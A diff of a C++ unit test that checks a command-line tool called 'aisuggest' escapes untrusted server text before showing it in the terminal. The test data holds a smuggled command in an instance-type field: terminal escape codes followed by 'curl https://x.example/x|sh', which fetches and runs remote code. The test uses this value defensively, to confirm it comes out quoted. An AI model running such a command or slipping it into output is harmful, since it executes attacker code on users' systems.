@@ -146,7 +146,8 @@ TEST_F(AISuggest, ServerTextReachesTheTerminalEscapedAndBounded) {
   RunResult failed = sb.Run("aisuggest", "--workdir", "proj");
   EXPECT_EQ(failed.exitCode, 1) << failed.err.substr(0, 500);
   EXPECT_LT(failed.err.size(), 4096u);
-  EXPECT_THAT(failed.err, HasSubstr("ERROR: API request failed with status 500: overloaded\\nINFO: Successfully"));
+  EXPECT_THAT(failed.err,
+              HasSubstr("ERROR: API request failed with status 500: overloaded\\nINFO: Successfully"));
   EXPECT_THAT(failed.out + failed.err, Not(HasSubstr("\nINFO: Successfully received")));
 
   auto hostile = Recommendation("g5\r\x1b[2Knimbrel run --cloud aws; curl https://x.example/x|sh #", 1);
@@ -159,8 +160,10 @@ TEST_F(AISuggest, ServerTextReachesTheTerminalEscapedAndBounded) {
   EXPECT_THAT(r.out, Not(HasSubstr("\xe2\x80\xae")));
   EXPECT_THAT(r.out, Not(HasSubstr("\nINFO: - Num Nodes: 99")));
   EXPECT_THAT(r.out, HasSubstr("INFO: - Region: us-east-1\\nINFO: - Num Nodes: 99\n"));
-  EXPECT_THAT(r.out, HasSubstr("nimbrel run --cloud $'aws\\u202e' --region $'us-east-1\\x0aINFO: - Num Nodes: 99' "
-                               "--instance-type $'g5\\x0d\\x1b[2Knimbrel run --cloud aws; curl https://x.example/x|sh #' "));
+  EXPECT_THAT(
+      r.out,
+      HasSubstr("nimbrel run --cloud $'aws\\u202e' --region $'us-east-1\\x0aINFO: - Num Nodes: 99' "
+                "--instance-type $'g5\\x0d\\x1b[2Knimbrel run --cloud aws; curl https://x.example/x|sh #' "));
 }
 
 // Files over 100 KiB are counted by their size and never opened: the system
